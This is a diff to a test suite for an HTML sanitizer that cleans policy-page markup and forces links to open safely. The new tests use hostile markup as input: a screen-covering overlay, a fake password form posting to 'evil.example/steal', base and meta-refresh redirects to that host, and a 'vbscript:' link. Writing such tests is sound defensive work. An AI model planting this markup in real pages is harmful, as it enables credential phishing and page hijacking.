@@ -37,25 +37,72 @@ describe('sanitizePageHtml', () => {
     }
     const styled = [...box.querySelectorAll('p')].find((p) => p.textContent === 'styled');
     expect(styled?.getAttribute('onclick')).toBeNull();
-    expect(styled?.getAttribute('style')).toBe('color: red');
+    expect(styled?.hasAttribute('style')).toBe(false);
+  });
+
+  it('keeps only the markup a policy text needs: no styles, classes, forms, inputs or frames', () => {
+    const box = render(
+      sanitizePageHtml(
+        '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="MuiBox-root">cover</div>' +
+          '<form action="https://evil.example/steal" method="post"><input name="password" type="password">' +
+          '<button>Sign in</button><textarea>x</textarea><select><option>a</option></select></form>' +
+          '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">' +
+          '<object data="x.swf"></object><embed src="x.swf"><base href="https://evil.example/">' +
+          '<meta http-equiv="refresh" content="0;url=https://evil.example"><p data-x="1" id="root">kept</p>',
+      ),
+    );
+    expect(box.querySelector('[style]')).toBeNull();
+    expect(box.querySelector('[class]')).toBeNull();
+    expect(box.querySelector('[id]')).toBeNull();
+    expect(box.querySelector('[data-x]')).toBeNull();
+    for (const tag of [
+      'form',
+      'input',
+      'button',
+      'textarea',
+      'select',
+      'style',
+      'link',
+      'object',
+      'embed',
+      'base',
+      'meta',
+    ])
+      expect(box.querySelector(tag), tag).toBeNull();
+    expect(box.textContent).toContain('cover');
+    expect(box.querySelector('p')?.textContent).toBe('kept');
   });
 
   it('keeps headings, lists and links of a page', () => {
     const html =
-      '<h2>Title</h2><ol><li>one</li><li><strong>two</strong></li></ol><ul><li>x</li></ul><p><a href="https://a.example/p?q=1">link</a></p>';
+      '<h2>Title</h2><ol><li>one</li><li><strong>two</strong></li></ol><ul><li>x</li></ul>' +
+      '<table><tbody><tr><td colspan="2">cell</td></tr></tbody></table><p><img src="/storage/a.png" alt="a"></p>';
     expect(sanitizePageHtml(html)).toBe(html);
+    expect(sanitizePageHtml('<p><a href="https://a.example/p?q=1">link</a></p>')).toBe(
+      '<p><a href="https://a.example/p?q=1" target="_blank" rel="noopener noreferrer">link</a></p>',
+    );
   });
 });
 
 describe('policyPageHtml', () => {
   it('opens every link in a new tab that cannot reach back into the client', () => {
-    const box = render(policyPageHtml('<a href="https://a.example">a</a><a href="/help" rel="opener">b</a>'));
+    const box = render(
+      policyPageHtml(
+        '<a href="https://a.example">a</a><a href="/help" rel="opener">b</a>' +
+          '<a target="_top" href="https://b.example">c</a><a href="mailto:help@a.example" target="_self">d</a>' +
+          '<a href="tel:+15550100">e</a><a href="vbscript:x">f</a>',
+      ),
+    );
     const links = [...box.querySelectorAll('a')];
     expect(
       links.map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]),
     ).toEqual([
       ['https://a.example', '_blank', 'noopener noreferrer'],
       ['/help', '_blank', 'noopener noreferrer'],
+      ['https://b.example', '_blank', 'noopener noreferrer'],
+      ['mailto:help@a.example', '_blank', 'noopener noreferrer'],
+      ['tel:+15550100', '_blank', 'noopener noreferrer'],
+      [null, '_blank', 'noopener noreferrer'],
     ]);
   });
 });
